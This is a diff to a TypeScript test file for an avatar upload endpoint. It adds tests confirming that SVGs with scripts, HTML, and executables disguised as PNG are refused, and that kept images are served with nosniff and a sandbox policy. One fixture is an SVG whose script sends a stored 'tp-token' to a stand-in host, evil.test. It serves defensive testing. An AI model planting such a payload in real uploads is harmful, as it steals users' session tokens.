@@ -14,11 +14,19 @@ async function send(method: string, path: string, body?: unknown, headers: Recor
   return { status: res.status, body: (await res.json().catch(() => null)) as Record<string, unknown> | null };
 }
 
-const photo = (size: number, type: string) => {
+const PNG = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a];
+/** `size` bytes that begin with `head`. */
+const fileBytes = (head: number[] | string, size: number) => {
+  const out = new Uint8Array(size);
+  out.set((typeof head === 'string' ? new TextEncoder().encode(head) : Uint8Array.from(head)).subarray(0, size));
+  return out;
+};
+const photo = (size: number, type: string, head: number[] | string = PNG) => {
   const form = new FormData();
-  form.append('avatar', new File([new Uint8Array(size)], 'me', { type }));
+  form.append('avatar', new File([fileBytes(head, size)], 'me', { type }));
   return form;
 };
+const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/?t="+localStorage["tp-token"])</script></svg>';
 
 describe('profile stand-in', () => {
   it.each([
@@ -29,6 +37,32 @@ describe('profile stand-in', () => {
     const { status, body } = await send('POST', '/auth/avatar', form);
     expect(status).toBe(422);
     expect(body?.errors).toEqual({ avatar: [message] });
+  });
+
+  it.each([
+    ['an SVG with a script', SVG, 'image/svg+xml'],
+    ['an SVG with a script declared as PNG', SVG, 'image/png'],
+    ['an HTML page declared as PNG', '<!doctype html><script>alert(1)</script>', 'image/png'],
+    ['a program declared as PNG', 'MZ\x90\x00\x03\x00\x00\x00', 'image/png'],
+  ])('refuses %s, and keeps no photo', async (_, head, type) => {
+    const { status, body } = await send('POST', '/auth/avatar', photo(200, type, head));
+    expect(status).toBe(422);
+    expect(body?.errors).toEqual({ avatar: ['The avatar must be an image.'] });
+    expect(userFor(new Request(API, { headers: auth }))?.avatar_url).toBeNull();
+  });
+
+  it.each([
+    ['a PNG', PNG, 'image/png', 'image/png'],
+    ['a WebP', 'RIFF\x10\x00\x00\x00WEBPVP8 ', 'image/webp', 'image/webp'],
+    ['a JPEG named as PNG', [0xff, 0xd8, 0xff, 0xe0], 'image/png', 'image/jpeg'],
+    ['a GIF', 'GIF89a', 'image/gif', 'image/gif'],
+  ])('keeps %s, served as the kind its bytes show and never as a page', async (_, head, declared, served) => {
+    const { status, body } = await send('POST', '/auth/avatar', photo(300, declared, head));
+    expect(status).toBe(200);
+    const image = await fetch(String(body?.avatar_url));
+    expect(image.headers.get('content-type')).toBe(served);
+    expect(image.headers.get('x-content-type-options')).toBe('nosniff');
+    expect(image.headers.get('content-security-policy')).toBe('sandbox');
   });
 
   it('keeps an uploaded photo at an address of its own, and removes it', async () => {
